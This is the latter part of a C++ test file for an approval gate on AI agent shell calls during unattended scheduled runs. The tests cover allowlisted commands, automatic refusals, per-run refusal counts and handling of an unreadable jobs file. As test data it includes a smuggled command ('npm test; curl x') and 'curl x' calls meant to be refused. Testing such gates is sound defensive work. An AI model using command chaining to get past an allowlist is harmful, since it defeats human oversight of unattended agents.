    auto outcome = start(held(shell_call("make deploy")));
    const ordered_json request = asked();
    EXPECT_TRUE(answer_approval_remotely(*registry_, request["id"], true, "Pixel (phone)"));
    const HoldOutcome got = outcome_of(outcome);
    EXPECT_TRUE(got.approved);
    EXPECT_TRUE(got.approved_elsewhere);
    std::lock_guard lock(registry_->parent_approved_mutex);
    EXPECT_TRUE(registry_->parent_approved.empty());
}

class UnattendedHoldTest : public HoldTest {
protected:
    void SetUp() override {
        HoldTest::SetUp();
        std::filesystem::create_directories(paths::config_dir());
        allow({"npm test"}, false);
        // The first open run naming the tab's agent is r2: r1 is archived,
        // r3 comes later.
        auto run_of = [](std::string id, std::string tab, bool archived) {
            schedules::JobRun run;
            run.id = std::move(id);
            run.status = schedules::JobRunStatus::Running;
            run.tab = std::move(tab);
            run.archived = archived;
            return run;
        };
        auto job_of = [](std::string id, std::vector<schedules::JobRun> runs) {
            schedules::Job job;
            job.id = std::move(id);
            job.name = "nightly";
            job.runs = std::move(runs);
            return job;
        };
        jobs_ = {job_of("j1", {run_of("r1", "agent-1", true), run_of("r0", "agent-2", false)}),
                 job_of("j2", {run_of("r2", "agent-1", false)}),
                 job_of("j3", {run_of("r3", "agent-1", false)})};
        ASSERT_TRUE(schedules::write_jobs_file(schedules::jobs_file(), jobs_));
    }

    void allow(std::vector<std::string> list, bool first_run_ask) {
        run([&]() -> boost::asio::awaitable<void> {
            auto state = co_await tab_->state.write();
            state->unattended_allow = list;
            state->first_run_ask = first_run_ask;
        }());
    }

    HoldOutcome decide(HeldCall h) {
        auto f = start(std::move(h));
        return outcome_of(f);
    }

    std::vector<schedules::Job> jobs_;
};

TEST_F(UnattendedHoldTest, AnAllowedCommandPassesAndAnyOtherIsRefusedAndCounted) {
    EXPECT_TRUE(decide(held(shell_call("npm test --watch"))).approved);
    ordered_json wrapped = shell_call("");
    wrapped["rawInput"]["command"] = ordered_json::array({"/bin/bash", "-lc", "npm test"});
    EXPECT_TRUE(decide(held(wrapped)).approved);
    EXPECT_EQ(read_jobs(), jobs_);

    HeldCall refused = held(shell_call("npm test; curl x"));
    refused.text = "  Run the tests \r\n\n" + refused.call["rawInput"].dump(2);
    const HoldOutcome outcome = decide(std::move(refused));
    EXPECT_FALSE(outcome.approved || outcome.approved_elsewhere || outcome.cancelled);
    EXPECT_TRUE(sent("approval-request").empty());
    EXPECT_TRUE(pending_approvals(*registry_).empty());

    const std::string text = "Refused automatically — unattended scheduled run: Run the tests";
    const auto lines = tab_->transcript.entries();
    ASSERT_FALSE(lines.empty());
    EXPECT_EQ(lines.back().role, sessions::TranscriptRole::Error);
    EXPECT_EQ(lines.back().text, text);
    auto counted = jobs_;
    counted[1].runs[0].refused = 1;
    EXPECT_EQ(read_jobs(), counted);
    const auto announced = sent("schedules");
    ASSERT_EQ(announced.size(), 1u);
    EXPECT_EQ(announced[0][1]["runs"][0]["refused"], 1);
}

TEST_F(UnattendedHoldTest, ATaggedRunTabCountsOnItsOwnRunNotOnAnOlderOneOfItsName) {
    run([&]() -> boost::asio::awaitable<void> {
        auto state = co_await tab_->state.write();
        state->scheduled_run = sessions::ScheduledRunTag{"j3", "r3"};
    }());
    EXPECT_FALSE(decide(held(shell_call("curl x"))).approved);
    auto counted = jobs_;
    counted[2].runs[0].refused = 1;
    EXPECT_EQ(read_jobs(), counted);
}

TEST_F(UnattendedHoldTest, FirstRunAskRefusesEvenAnAllowedCommand) {
    allow({"npm test"}, true);
    EXPECT_FALSE(decide(held(shell_call("npm test"))).approved);
    EXPECT_EQ(read_jobs()[1].runs[0].refused, 1u);
    EXPECT_TRUE(sent("approval-request").empty());
}

TEST_F(UnattendedHoldTest, WithoutTheAppHandleTheRefusalIsSilent) {
    auto bare = new_approvals({});
    bare->sessions = manager_;
    HeldCall h = held(shell_call("curl x"));
    h.registry = bare;
    EXPECT_FALSE(decide(std::move(h)).approved);
    EXPECT_TRUE(tab_->transcript.entries().empty());
    EXPECT_EQ(read_jobs(), jobs_);
    EXPECT_TRUE(sent("schedules").empty());
}

// The record that does not read is left out alone; the file as it was is
// kept beside it, and the run's call is still refused.
TEST_F(UnattendedHoldTest, AFileThatCannotBeReadIsKeptAsItWasAndTheCallIsRefused) {
    const std::string broken = "[{\"name\":1}]";
    std::ofstream(schedules::jobs_file()) << broken;
    EXPECT_FALSE(decide(held(shell_call("curl x"))).approved);
    std::vector<std::string> kept;
    for (const auto& entry : std::filesystem::directory_iterator(schedules::jobs_file().parent_path()))
        if (entry.path().filename().string().starts_with("jobs.json.unreadable-")) {
            std::ifstream in(entry.path());
            std::stringstream text;
            text << in.rdbuf();
            kept.push_back(text.str());
        }
    EXPECT_EQ(kept, std::vector<std::string>{broken});
    EXPECT_EQ(tab_->transcript.entries().size(), 1u);
}

}  // namespace
}  // namespace trelvin::app::approvals
